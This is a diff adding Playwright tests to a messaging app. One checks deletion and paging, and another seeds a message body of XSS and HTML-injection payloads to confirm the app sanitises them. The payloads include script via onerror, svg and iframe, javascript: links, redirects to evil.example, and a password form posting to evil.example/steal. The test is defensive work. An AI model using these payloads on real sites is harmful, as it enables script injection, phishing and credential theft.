@@ -226,3 +226,93 @@ test('a tap on a row swiped open still opens the message', async ({ page }) => {
   await row(page, 'm-dbl-001').getByText('隐患整改通知：连铸平台护栏松动').click();
   await expect(page.locator(`[data-page="${DETAIL}"]`).getByText('系统名称：安全双控系统')).toBeVisible();
 });
+
+test('deleting the first row and scrolling to the end shows every other message once', async ({ page }) => {
+  await openMessages(page);
+  await openList(page, 'advanceMsg');
+  await expect(rows(page)).toHaveCount(20);
+  await swipeOpen(page, 'm-adv-001');
+  await deleteButton(page, 'm-adv-001').click();
+  await expect(page.getByText('删除成功')).toBeVisible();
+  await expect(rows(page)).toHaveCount(19);
+  for (const count of [20, 40, 44]) {
+    await scrollToEnd(page);
+    await expect(rows(page)).toHaveCount(count);
+  }
+  const ids = await rows(page).evaluateAll((els) => els.map((e) => e.getAttribute('data-id')));
+  expect(ids).toEqual(Array.from({ length: 44 }, (_, i) => `m-adv-${String(i + 2).padStart(3, '0')}`));
+});
+
+test('a hostile message body changes nothing outside its box, runs nothing, and its link opens the in-app web page', async ({
+  page,
+  mock,
+  baseURL,
+}) => {
+  const hostile = [
+    '<style>body{display:none}</style>',
+    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#f00" data-test="cover">盖住</div>',
+    '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>登录</button></form>',
+    '<img src="x" onerror="window.__qmInjected=true">',
+    '<svg><script>window.__qmInjected=true</script></svg>',
+    '<iframe srcdoc="<script>parent.__qmInjected=true</script>"></iframe>',
+    '<base href="https://evil.example/">',
+    '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
+    '<a href="javascript:window.__qmInjected=true" data-test="js-link">脚本链接</a>',
+    '<a href="data:text/html,<script>alert(1)</script>">数据链接</a>',
+    `<p>正文保留</p><a href="${baseURL}/demo-web/page1.html" target="_top">查看详情</a>`,
+  ].join('');
+  const all = await mock.state<SeedMessage[]>('db', { name: 'messages' });
+  const operatorId = all.find((m) => m.id === 'm-dbl-001')!.userId;
+  all.unshift({
+    id: 'm-hostile',
+    userId: operatorId,
+    category: 'double',
+    isRead: 0,
+    title: '系统公告',
+    creatorUser: '信息中心',
+    creatorTime: '2027-01-01 08:00:00',
+    lastModifyTime: '2027-01-01 08:00:00',
+    type: 2,
+    bodyText: JSON.stringify({ msg: hostile, messageSource: 0 }),
+  });
+  await mock.seed('messages', all);
+  const offSite: string[] = [];
+  page.on('request', (r) => {
+    if (r.url().includes('evil.example')) offSite.push(r.url());
+  });
+
+  await signInAs(page, ACCOUNTS.operator);
+  await page.goto(`/#/${LIST}?type=2&title=${encodeURIComponent('安全双控消息')}`);
+  await row(page, 'm-hostile').click();
+  const detail = page.locator(`[data-page="${DETAIL}"]`);
+  const content = detail.locator('[data-test="msg-content"]');
+  await expect(content.getByText('正文保留')).toBeVisible();
+
+  // the app around the box looks as before: body shown, its bar on top and tappable
+  expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none');
+  const title = detail.getByText('消息详情');
+  await expect(title).toBeVisible();
+  const box = (await title.boundingBox())!;
+  const hit = await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.textContent ?? '', [box.x + box.width / 2, box.y + box.height / 2]);
+  expect(hit).toContain('消息详情');
+  await expect(content.locator('style, form, input, button, script, svg, iframe, base, meta, [style], [onerror]')).toHaveCount(0);
+  await expect(content.locator('[data-test="cover"]')).toHaveCount(0);
+  expect(await page.evaluate(() => document.baseURI)).toBe(new URL(page.url()).href);
+
+  // links to anything but http(s) are dead text
+  await content.getByText('脚本链接').click();
+  await page.waitForTimeout(1200);
+  expect(await page.evaluate(() => (window as unknown as { __qmInjected?: boolean }).__qmInjected)).toBeUndefined();
+  await expect(detail).toBeVisible();
+  expect(offSite).toEqual([]);
+
+  // a web link opens inside the app, which stays where it is
+  const appUrl = new URL(page.url()).origin;
+  await content.getByText('查看详情').click();
+  const web = page.locator('[data-page="pages/common/webpage/webpage-app"]');
+  await expect(web.locator('[data-test="webview"]')).toHaveAttribute('src', `${baseURL}/demo-web/page1.html`);
+  await expect(web.locator('[data-test="webpage-title"]')).toHaveText('查看详情');
+  expect(new URL(page.url()).origin).toBe(appUrl);
+  await page.locator('[data-test="webpage-close"]').click();
+  await expect(detail).toBeVisible();
+});
